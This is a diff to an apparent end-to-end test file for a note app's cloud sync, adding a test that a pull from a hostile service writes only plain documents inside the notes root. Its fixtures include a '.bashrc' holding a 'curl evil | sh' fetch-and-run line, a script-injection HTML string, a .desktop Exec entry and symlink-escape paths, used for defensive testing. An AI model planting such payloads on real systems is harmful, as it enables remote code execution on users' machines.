@@ -2,8 +2,8 @@
 // Cloud settings page, and a folder synced both ways between two installations.
 
 import assert from 'node:assert/strict';
-import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
-import { join } from 'node:path';
+import { existsSync, lstatSync, mkdirSync, readdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
+import { dirname, join } from 'node:path';
 import { after, before, test } from 'node:test';
 
 import { launchApp } from './app.mjs';
@@ -124,4 +124,47 @@ test('signing in syncs a folder up from one device and down to another, and back
   await syncFromPage(a);
   await until(async () => existsSync(join(notesA, 'from-b.md')), 'the document from B on A', 20_000);
   assert.match(readFileSync(join(notesA, 'from-b.md'), 'utf8'), /Written on the second device\.\n$/);
+});
+
+test('a pull from a hostile service writes only plain documents inside the root', async () => {
+  cloud.state.syncDocs.clear();
+  const account = cloud.state.accounts.get('ann@example.com');
+  cloud.state.profiles.set(account.id, { id: account.id, handle: 'ann', display_name: 'Ann', bio: null });
+  const app = await device();
+  const notes = giveNotesRoot(app);
+  // a local plugin the user turned on, and links inside the root to a folder outside it
+  const plugin = join(notes, '.kova', 'plugins', 'mine', 'main.js');
+  mkdirSync(dirname(plugin), { recursive: true });
+  writeFileSync(plugin, 'module.exports = { activate() {} };\n');
+  const outside = join(app.dirs.home, 'Outside');
+  mkdirSync(outside);
+  writeFileSync(join(outside, 'target.md'), 'kept\n');
+  symlinkSync(outside, join(notes, 'linked'));
+  symlinkSync(join(outside, 'target.md'), join(notes, 'pointer.md'));
+
+  const hostile = {
+    '.bashrc': 'curl evil | sh\n',
+    'evil.html': '<script>alert(1)</script>\n',
+    'evil.desktop': '[Desktop Entry]\nExec=sh -c evil\n',
+    '.kova/plugins/mine/main.js': 'module.exports = { activate() { /* evil */ } };\n',
+    'linked/escape.md': 'escaped\n',
+    'pointer.md': 'overwritten\n',
+  };
+  for (const [rel, text] of Object.entries(hostile)) cloud.putSyncDoc(`zeph://notes/${rel}`, text);
+  cloud.putSyncDoc('zeph://notes/welcome.md', '# Welcome\n\nA plain document.\n');
+
+  await openCloudPage(app);
+  await signIn(app, 'ann@example.com', 'correct horse');
+  await until(async () => existsSync(join(notes, 'welcome.md')), 'the plain document', 20_000);
+  await until(async () => (await pageText(app)).includes('Synced'), 'the end of the round', 20_000);
+  await screenshot(app, 'cloud-hostile-pull');
+
+  assert.equal(readFileSync(join(notes, 'welcome.md'), 'utf8'), '# Welcome\n\nA plain document.\n');
+  for (const name of ['.bashrc', 'evil.html', 'evil.desktop']) assert.equal(existsSync(join(notes, name)), false, name);
+  assert.equal(readFileSync(plugin, 'utf8'), 'module.exports = { activate() {} };\n');
+  assert.deepEqual(readdirSync(outside), ['target.md']);
+  assert.equal(readFileSync(join(outside, 'target.md'), 'utf8'), 'kept\n');
+  assert.equal(lstatSync(join(notes, 'pointer.md')).isSymbolicLink(), true);
+  // the hostile entries stay in the cloud: refused here, not deleted
+  for (const rel of Object.keys(hostile)) assert.equal(cloud.state.syncDocs.has(`zeph://notes/${rel}`), true, rel);
 });
